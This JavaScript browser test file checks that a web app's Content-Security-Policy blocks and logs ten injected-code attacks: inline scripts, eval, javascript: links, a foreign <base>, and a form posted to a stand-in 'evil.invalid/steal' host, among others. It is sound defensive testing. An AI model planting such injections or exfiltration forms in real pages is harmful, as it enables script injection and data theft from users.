// @ts-check
// The page's Content-Security-Policy: what an attacker who got markup into the page would try,
// each refused by the browser and told in the app's log.
import { assert, newPage, openApp } from './lib.mjs';

/** @type {{ name: string, run: (env: any) => Promise<void> }[]} */
export const tests = [];

/**
 * Each attack sets `window.__probe` if it gets to run code, and must be refused with a log line
 * naming the directive. The page-side functions run in the page, from a timer where the attack
 * must come from the page's own code (code that the test tool evaluates is exempt from the policy).
 * @type {{ name: string, directive: RegExp, blocked: RegExp, attack: (foreign: string) => void }[]}
 */
const ATTACKS = [
  {
    name: 'an injected inline script',
    directive: /^script-src-elem$/,
    blocked: /^inline$/,
    attack: () => {
      const s = document.createElement('script');
      s.textContent = 'window.__probe = "inline script";';
      document.body.append(s);
    },
  },
  {
    name: 'eval',
    directive: /^script-src$/,
    blocked: /^eval$/,
    attack: () => {
      setTimeout(() => {
        try {
          // biome-ignore lint/security/noGlobalEval: the attack under test
          eval('window.__probe = "eval"');
        } catch {
          // refused: an EvalError
        }
      }, 0);
    },
  },
  {
    name: 'new Function',
    directive: /^script-src$/,
    blocked: /^eval$/,
    attack: () => {
      setTimeout(() => {
        try {
          new Function('window.__probe = "Function"')();
        } catch {
          // refused: an EvalError
        }
      }, 0);
    },
  },
  {
    name: 'a timer given a text',
    directive: /^script-src$/,
    blocked: /^eval$/,
    attack: () => {
      setTimeout('window.__probe = "timer text"', 0);
    },
  },
  {
    name: 'an event attribute',
    directive: /^script-src-attr$/,
    blocked: /^inline$/,
    attack: () => {
      const div = document.createElement('div');
      div.setAttribute('onclick', 'window.__probe = "onclick"');
      document.body.append(div);
      div.click();
    },
  },
  {
    name: 'a javascript: link',
    directive: /^script-src-elem$/,
    blocked: /^inline$/,
    attack: () => {
      const a = document.createElement('a');
      a.href = 'javascript:window.__probe="javascript link"';
      document.body.append(a);
      a.click();
    },
  },
  {
    name: 'a script from another origin',
    directive: /^script-src-elem$/,
    blocked: /^http:\/\/127\.0\.0\.1:\d+$/,
    attack: (foreign) => {
      const s = document.createElement('script');
      s.src = `${foreign}/software/sim-page/boot.mjs`;
      document.body.append(s);
    },
  },
  {
    name: 'a foreign <base>',
    directive: /^base-uri$/,
    blocked: /^http:\/\/evil\.invalid$/,
    attack: () => {
      const base = document.createElement('base');
      base.href = 'http://evil.invalid/';
      document.head.append(base);
      if (document.baseURI.startsWith('http://evil.invalid')) /** @type {any} */ (window).__probe = 'base';
    },
  },
  {
    name: 'a plugin',
    directive: /^object-src$/,
    blocked: /^data:?$/,
    attack: () => {
      const embed = document.createElement('embed');
      embed.type = 'application/pdf';
      embed.src = 'data:application/pdf;base64,JVBERi0xLjQK';
      document.body.append(embed);
    },
  },
  {
    name: 'a form sent elsewhere',
    directive: /^form-action$/,
    blocked: /^http:\/\/evil\.invalid$/,
    attack: () => {
      const form = document.createElement('form');
      form.action = 'http://evil.invalid/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    },
  },
];

tests.push({
  name: `the page policy refuses and reports ${ATTACKS.length} kinds of injected code`,
  async run({ browser, appUrl, sim }) {
    const { page, errors, policyReports } = await newPage(browser);
    await openApp(page, appUrl, 'ios');
    assert.equal(policyReports.length, 0, `refusals before any attack: ${policyReports.join(', ')}`);
    const startUrl = page.url();
    const baseBefore = await page.evaluate(() => document.baseURI);
    for (const { name, directive, blocked, attack } of ATTACKS) {
      const before = policyReports.length;
      await page.evaluate(attack, sim.url);
      const deadline = Date.now() + 3000;
      while (policyReports.length === before && Date.now() < deadline) await page.waitForTimeout(20);
      const line = policyReports.at(-1) ?? '';
      assert.ok(policyReports.length > before, `${name}: no refusal was logged`);
      const m = /^Content-Security-Policy refused (\S+): (\S+)/.exec(line);
      assert.ok(m, `${name}: ${line}`);
      assert.match(m[1], directive, `${name}: ${line}`);
      assert.match(m[2], blocked, `${name}: ${line}`);
      // A timer or handler that slipped through would have run by the next turn.
      await page.evaluate(() => new Promise((r) => setTimeout(r, 0)));
      assert.equal(await page.evaluate(() => /** @type {any} */ (window).__probe), undefined, `${name} ran`);
    }
    assert.equal(page.url(), startUrl);
    assert.equal(await page.evaluate(() => document.baseURI), baseBefore);
    // Every report above is expected; nothing else went wrong.
    const unexpected = errors.filter((e) => !policyReports.includes(e));
    assert.equal(unexpected.length, 0, unexpected.join('\n'));
    await page.context().close();
  },
});

tests.push({
  name: 'the journeys see an uncaught exception and an unhandled rejection in the page',
  async run({ browser, appUrl }) {
    const { page, errors } = await newPage(browser);
    await openApp(page, appUrl, 'ios');
    await page.evaluate(() => {
      setTimeout(() => {
        throw new Error('probe: thrown');
      }, 0);
      void Promise.reject(new Error('probe: rejected'));
    });
    const deadline = Date.now() + 3000;
    while (errors.length < 2 && Date.now() < deadline) await page.waitForTimeout(20);
    assert.deepEqual([...errors].sort(), ['Error: probe: rejected', 'Error: probe: thrown']);
    await page.context().close();
  },
});
